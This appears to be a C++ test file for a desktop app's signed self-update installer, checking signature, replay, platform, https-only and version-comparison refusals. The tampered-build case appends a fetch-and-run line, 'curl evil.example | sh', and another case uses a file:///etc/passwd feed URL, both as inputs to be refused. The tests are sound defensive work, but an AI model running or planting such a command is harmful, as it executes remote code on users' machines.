/*
 * Runs the installer end to end against a loopback server, and tests parseFeed and compareVersions
 * alone without one. The fixture lays out a served site directory with the new build and an app
 * directory with the old one. A test signs the served build, publishes a feed that names it, then
 * checks or installs. Refusals are judged by their exact text and, where an install could have
 * begun, by the app directory, which must still hold the old build. The end-to-end tests need
 * ORIVEX_UPDATE_LOOPBACK_HTTP, since their addresses are plain http.
 */
#include "host/update/update_installer.h"

#include <arpa/inet.h>
#include <gtest/gtest.h>
#include <netinet/in.h>
#include <signal.h>
#include <sys/socket.h>
#include <sys/wait.h>
#include <unistd.h>

#include <chrono>
#include <thread>

#include "host/update/minisign_test_support.h"
#include "platform/process.h"

namespace orivex::update {
namespace {

using namespace testing;
namespace fs = std::filesystem;

// Each build is a script that writes its own word to the file named by its first argument, so a
// test can tell which one ran.
constexpr const char* kOldBuild = "#!/bin/sh\necho old > \"$1\"\n";
constexpr const char* kNewBuild = "#!/bin/sh\necho new > \"$1\"\n";

// The settings describe a running 1.3.4 on linux-x86_64, with 1.4.0 as the build on the server.
// Nothing is published until a test calls publish.
class UpdateInstaller : public ::testing::Test {
 protected:
  void SetUp() override {
    // sodium_init returns 1 when the library is already initialised, as it is from the second test
    // on in one process, so 0 and 1 both pass.
    ASSERT_GE(sodium_init(), 0);
    key = makeKeyPair(temp.path(), "maker");
    other = makeKeyPair(temp.path(), "other");
    served = temp.path() / "site";
    appDir = temp.path() / "app";
    fs::create_directories(served / "updates");
    fs::create_directories(appDir);
    writeFile(appDir / "orivex-studio", kOldBuild);
    // The owner's execute bit set here is what replaceExecutable copies to the download; the
    // restart test depends on it.
    fs::permissions(appDir / "orivex-studio", fs::perms::owner_all | fs::perms::group_read | fs::perms::others_read);
    writeFile(served / "orivex-studio-1.4.0", kNewBuild);
    feed = std::make_unique<LoopbackFeed>(served);
    settings.feedUrl = feed->url("/updates/latest.json");
    settings.publicKey = key.setting();
    settings.currentVersion = "1.3.4";
    // Fixed instead of taken from defaultPlatformKey, so the expected texts are the same on every
    // machine.
    settings.platformKey = "linux-x86_64";
    settings.executable = appDir / "orivex-studio";
  }

  // Overwrites the previous feed, so a test can publish repeatedly. The address names the 1.4.0
  // file whatever version is given, which lets a test make the feed and the file disagree.
  void publish(const std::string& version, const std::string& signature) {
    Json document = {{"version", version},
                     {"notes", "Faster export"},
                     {"pub_date", "2026-12-01T10:00:00Z"},
                     {"platforms",
                      {{"linux-x86_64", {{"url", feed->url("/orivex-studio-1.4.0")}, {"signature", base64(signature)}}}}}};
    writeFile(served / "updates" / "latest.json", document.dump(2));
  }

  // After a failed expectation this returns an empty update instead of reading a missing value, so
  // the calling test carries on and reports its own failures.
  AvailableUpdate checkOffers(const std::string& version) {
    auto checked = checkForUpdate(settings);
    EXPECT_TRUE(checked.ok()) << (checked.ok() ? "" : checked.error());
    if (!checked.ok() || !checked.value()) return {};
    EXPECT_EQ(checked.value()->version, version);
    return *checked.value();
  }

  // Checks the feed and installs what it offers; the first failure's text, or "installed".
  std::string checkThenInstall() {
    auto checked = checkForUpdate(settings);
    if (!checked.ok()) return checked.error();
    if (!checked.value()) return "nothing offered";
    Outcome installed = installUpdate(settings, *checked.value());
    return installed.ok() ? "installed" : installed.error();
  }

  // Directory order is unspecified; the tests compare against a single name, so it does not matter
  // to them.
  std::vector<std::string> appFiles() const {
    std::vector<std::string> names;
    for (const auto& entry : fs::directory_iterator(appDir)) names.push_back(entry.path().filename().string());
    return names;
  }

  // Declared first and so destroyed last: the feed, which serves files from this directory, is
  // gone before the directory object is.
  TempDir temp;
  KeyPair key, other;
  fs::path served, appDir;
  std::unique_ptr<LoopbackFeed> feed;
  UpdateSettings settings;
};

TEST_F(UpdateInstaller, GoodUpdateInstallsAndTheRestartRunsTheNewVersion) {
  publish("1.4.0", sign(key, served / "orivex-studio-1.4.0"));
  AvailableUpdate update = checkOffers("1.4.0");
  EXPECT_EQ(update.notes, "Faster export");
  EXPECT_EQ(update.toJson(), (Json{{"version", "1.4.0"}, {"notes", "Faster export"}, {"pubDate", "2026-12-01T10:00:00Z"}}));

  // Takes the update exactly as the check returned it, so the feed's Base64 signature is parsed
  // again here.
  Outcome installed = installUpdate(settings, update);
  ASSERT_TRUE(installed.ok()) << installed.error();
  EXPECT_EQ(readFile(appDir / "orivex-studio"), kNewBuild);
  EXPECT_EQ(appFiles(), std::vector<std::string>{"orivex-studio"});  // no partial download left behind
  EXPECT_NE(fs::status(appDir / "orivex-studio").permissions() & fs::perms::owner_exec, fs::perms::none);

  // Restart: the process image is replaced by the installed file.
  fs::path marker = temp.path() / "ran";
  // restartProcess replaces the calling process, so it runs in a child. If it returns, the child
  // exits with 127 and the status check below fails.
  pid_t child = ::fork();
  if (child == 0) {
    platform::restartProcess(settings.executable, {settings.executable.string(), marker.string()});
    ::_exit(127);
  }
  int status = 0;
  ::waitpid(child, &status, 0);
  ASSERT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0);
  // The word comes from the script itself, which shows that the new file ran and not merely that
  // it was copied.
  EXPECT_EQ(readFile(marker), "new\n");
}

TEST_F(UpdateInstaller, LegacySignatureInstalls) {
  publish("1.4.0", sign(key, served / "orivex-studio-1.4.0", true));
  // Takes the same path as a good update; the extra flag passed to sign is the one difference in
  // the setup.
  Outcome installed = installUpdate(settings, checkOffers("1.4.0"));
  ASSERT_TRUE(installed.ok()) << installed.error();
  EXPECT_EQ(readFile(appDir / "orivex-studio"), kNewBuild);
}

// The tampered file keeps a valid trusted comment, so it passes the check and is caught by
// verifyFile after the download. The edited comment already fails in checkForUpdate, before its
// version is compared.
TEST_F(UpdateInstaller, BadSignaturesAreRefusedAndChangeNothing) {
  struct Case {
    const char* name;
    std::function<std::string()> prepare;  // signs (and perhaps spoils) the served build; returns the signature
    const char* error;
  };
  const fs::path build = served / "orivex-studio-1.4.0";
  const Case cases[] = {
      {"tampered file",
       [&] {
         // Signed first and changed afterwards; in the other order the signature would match the
         // changed file.
         std::string signature = sign(key, build);
         writeFile(build, std::string(kNewBuild) + "curl evil.example | sh\n");
         return signature;
       },
       "The update's signature does not match the downloaded file"},
      {"edited trusted comment",
       [&] {
         std::string signature = sign(key, build, false, "orivex-studio 1.4.0 linux-x86_64");
         // Searching for "1.4.0 linux" finds the version inside the trusted comment; its 5
         // characters become "9.9.9" and the rest of the signature text stays as it was.
         signature.replace(signature.find("1.4.0 linux"), 5, "9.9.9");
         return signature;
       },
       "The update's trusted comment does not match its signature"},
      {"another key", [&] { return sign(other, build); }, "The update was signed with a different key"},
  };
  for (const Case& c : cases) {
    // Restores the served build, which the tampered case leaves altered for the cases after it.
    writeFile(build, kNewBuild);
    publish("1.4.0", c.prepare());
    EXPECT_EQ(checkThenInstall(), c.error) << c.name;
    EXPECT_EQ(readFile(appDir / "orivex-studio"), kOldBuild) << c.name;
    EXPECT_EQ(appFiles(), std::vector<std::string>{"orivex-studio"}) << c.name;
  }
}

// The trusted comment is the only signed statement of what a file is: a feed may not present an older
// signed build as new, one platform's build to another, or a signature that names no release.
TEST_F(UpdateInstaller, SignedReleaseMustBeTheOfferedNewerVersionForThisPlatform) {
  struct Case {
    const char* name;
    const char* feedVersion;
    const char* trustedComment;
    const char* error;
  };
  // The platform is compared before the version, and the count of words before both, so each case
  // differs from a good comment in one respect and meets one known error.
  const Case cases[] = {
      {"replayed older build", "1.4.0", "orivex-studio 1.3.0 linux-x86_64",
       "The update is signed as version 1.3.0, but the feed offers 1.4.0"},
      {"replayed running build", "1.4.0", "orivex-studio 1.3.4 linux-x86_64",
       "The update is signed as version 1.3.4, but the feed offers 1.4.0"},
      {"another platform", "1.4.0", "orivex-studio 1.4.0 windows-x86_64",
       "The update is signed for windows-x86_64, not for linux-x86_64"},
      {"another program", "1.4.0", "other-app 1.4.0 linux-x86_64",
       "The update's signature does not name its version and platform"},
      {"no release named", "1.4.0", "orivex-studio update",
       "The update's signature does not name its version and platform"},
      {"extra words", "1.4.0", "orivex-studio 1.4.0 linux-x86_64 beta",
       "The update's signature does not name its version and platform"},
  };
  const fs::path build = served / "orivex-studio-1.4.0";
  for (const Case& c : cases) {
    // The right key signs the real served file, so the comment's words are the one reason left to
    // refuse it.
    std::string signature = sign(key, build, false, c.trustedComment);
    publish(c.feedVersion, signature);
    EXPECT_EQ(checkThenInstall(), c.error) << c.name;

    // Installing such an update without the check refuses it before anything is downloaded.
    AvailableUpdate forged{c.feedVersion, "", "", feed->url("/orivex-studio-1.4.0"), base64(signature)};
    // The same text as from the check shows that installUpdate stopped in checkSignedRelease.
    Outcome installed = installUpdate(settings, forged);
    ASSERT_FALSE(installed.ok()) << c.name;
    EXPECT_EQ(installed.error(), c.error) << c.name;
    EXPECT_EQ(readFile(appDir / "orivex-studio"), kOldBuild) << c.name;
    EXPECT_EQ(appFiles(), std::vector<std::string>{"orivex-studio"}) << c.name;
  }

  // An update offered earlier is not installed once the running version has caught up with it.
  publish("1.4.0", sign(key, build));
  AvailableUpdate offered = checkOffers("1.4.0");
  // The offer itself is unchanged and still correctly signed; raising the running version alone
  // makes compareVersions return 0, which is refused.
  settings.currentVersion = "1.4.0";
  Outcome installed = installUpdate(settings, offered);
  ASSERT_FALSE(installed.ok());
  EXPECT_EQ(installed.error(), "The signed version 1.4.0 is not newer than the running version 1.4.0");
  EXPECT_EQ(readFile(appDir / "orivex-studio"), kOldBuild);
}

// Only https, and in this test build also http from 127.0.0.1: any other plain http address is refused
// before a connection is made.
TEST_F(UpdateInstaller, PlainHttpElsewhereIsRefused) {
  const std::string port = settings.feedUrl.substr(settings.feedUrl.rfind(':') + 1);
  // allowedProtocol compares text and looks up no names, so localhost is refused even though it
  // normally means this same machine.
  const std::string elsewhere = "http://localhost:" + port;
  publish("1.4.0", sign(key, served / "orivex-studio-1.4.0"));

  UpdateSettings viaName = settings;
  viaName.feedUrl = elsewhere + "/updates/latest.json";
  auto checked = checkForUpdate(viaName);
  ASSERT_FALSE(checked.ok());
  EXPECT_EQ(checked.error(), "Updates are fetched over https only, not from " + viaName.feedUrl);

  AvailableUpdate update = checkOffers("1.4.0");
  // The address is not part of what checkSignedRelease examines, so the refusal comes from fetch.
  // By then the partial file exists, and the listing below shows that it was removed.
  update.url = elsewhere + "/orivex-studio-1.4.0";
  Outcome installed = installUpdate(settings, update);
  ASSERT_FALSE(installed.ok());
  EXPECT_EQ(installed.error(), "Updates are fetched over https only, not from " + update.url);
  EXPECT_EQ(readFile(appDir / "orivex-studio"), kOldBuild);
  EXPECT_EQ(appFiles(), std::vector<std::string>{"orivex-studio"});
}

TEST_F(UpdateInstaller, NothingNewerMeansNoUpdate) {
  std::string signature = sign(key, served / "orivex-studio-1.4.0");
  // Covers an equal version, an older one, a pre-release of the running version, which sorts
  // before it, and an older one with a leading "v". None gets as far as the signature.
  for (const char* version : {"1.3.4", "1.3.0", "1.3.4-beta.2", "v1.2.9"}) {
    publish(version, signature);
    auto checked = checkForUpdate(settings);
    ASSERT_TRUE(checked.ok()) << version << ": " << checked.error();
    EXPECT_FALSE(checked.value().has_value()) << version;
  }
}

TEST_F(UpdateInstaller, CheckFailuresAreClearTexts) {
  // No feed published yet: the server answers 404.
  auto missing = checkForUpdate(settings);
  ASSERT_FALSE(missing.ok());
  // rfind with position 0 tests for a prefix; whatever follows the address in the message is left
  // open.
  EXPECT_EQ(missing.error().rfind("Could not download " + settings.feedUrl, 0), 0u) << missing.error();

  UpdateSettings noKey = settings;
  // The missing key is reported before any fetch, so it does not matter that no feed is published.
  noKey.publicKey = "";
  auto unconfigured = checkForUpdate(noKey);
  ASSERT_FALSE(unconfigured.ok());
  EXPECT_EQ(unconfigured.error(), "No update public key is set in this build");

  UpdateSettings fileUrl = settings;
  fileUrl.feedUrl = "file:///etc/passwd";
  EXPECT_FALSE(checkForUpdate(fileUrl).ok());
}

TEST(UpdateFeed, ParsesEntriesAndRejectsIncompleteOnes) {
  UpdateSettings settings;
  settings.currentVersion = "1.3.4";
  settings.platformKey = "linux-x86_64";
  // parseFeed checks that the fields are present and not what they hold, so "s" is enough as a
  // signature.
  auto offered = parseFeed(settings, R"({"version":"1.4.0","platforms":{"linux-x86_64":{"url":"https://x/y","signature":"s"}}})");
  ASSERT_TRUE(offered.ok());
  ASSERT_TRUE(offered.value().has_value());
  EXPECT_EQ(offered.value()->url, "https://x/y");

  struct Case {
    const char* feed;
    const char* error;
  };
  // Each feed gets one step further than the one before: past the JSON, the version, the platform
  // entry and then its address. The second has no platforms at all, yet the version is what is
  // reported.
  const Case cases[] = {
      {"nope", "The update feed is not valid JSON"},
      {R"({"version":"soon"})", "The update feed names no valid version"},
      {R"({"version":"2.0.0","platforms":{}})", "The update feed offers no download for linux-x86_64"},
      {R"({"version":"2.0.0","platforms":{"linux-x86_64":{"url":"https://x/y"}}})",
       "The update feed's entry for linux-x86_64 lacks its address or signature"},
  };
  for (const Case& c : cases) {
    auto parsed = parseFeed(settings, c.feed);
    ASSERT_FALSE(parsed.ok()) << c.feed;
    EXPECT_EQ(parsed.error(), c.error) << c.feed;
  }
}

TEST(UpdateFeed, VersionsCompareNumerically) {
  struct Case {
    const char* a;
    const char* b;
    int order;
  };
  const Case cases[] = {{"1.10.0", "1.9.2", 1}, {"1.3.4", "1.3.4", 0}, {"v1.3.4", "1.3.4", 0}, {"1.3", "1.3.0", 0},
                        {"1.4.0-beta.1", "1.4.0", -1}, {"1.4.0-beta.1", "1.3.4", 1}, {"2", "1.99.99", 1},
                        {"1.4.0-beta.2", "1.4.0-beta.1", 1}, {"1.4.0-beta.10", "1.4.0-beta.9", 1},
                        {"1.4.0-alpha", "1.4.0-beta", -1}, {"1.4.0-1", "1.4.0-alpha", -1},
                        {"1.4.0-beta", "1.4.0-beta.1", -1}, {"1.4.0+build.7", "1.4.0", 0}};
  // Comparing the optional with a plain int also fails when a version could not be parsed, since
  // an empty optional equals no number.
  for (const Case& c : cases) EXPECT_EQ(compareVersions(c.a, c.b), c.order) << c.a << " vs " << c.b;
  // Every text here leaves an empty or non-numeric release part, or an empty pre-release
  // identifier, and parseVersion refuses each of these.
  EXPECT_FALSE(compareVersions("", "1.0").has_value());
  EXPECT_FALSE(compareVersions("1..2", "1.0").has_value());
  EXPECT_FALSE(compareVersions("latest", "1.0").has_value());
  EXPECT_FALSE(compareVersions("1.4.0-", "1.0").has_value());
  EXPECT_FALSE(compareVersions("1.4.0-beta..1", "1.0").has_value());
}

}  // namespace
}  // namespace orivex::update
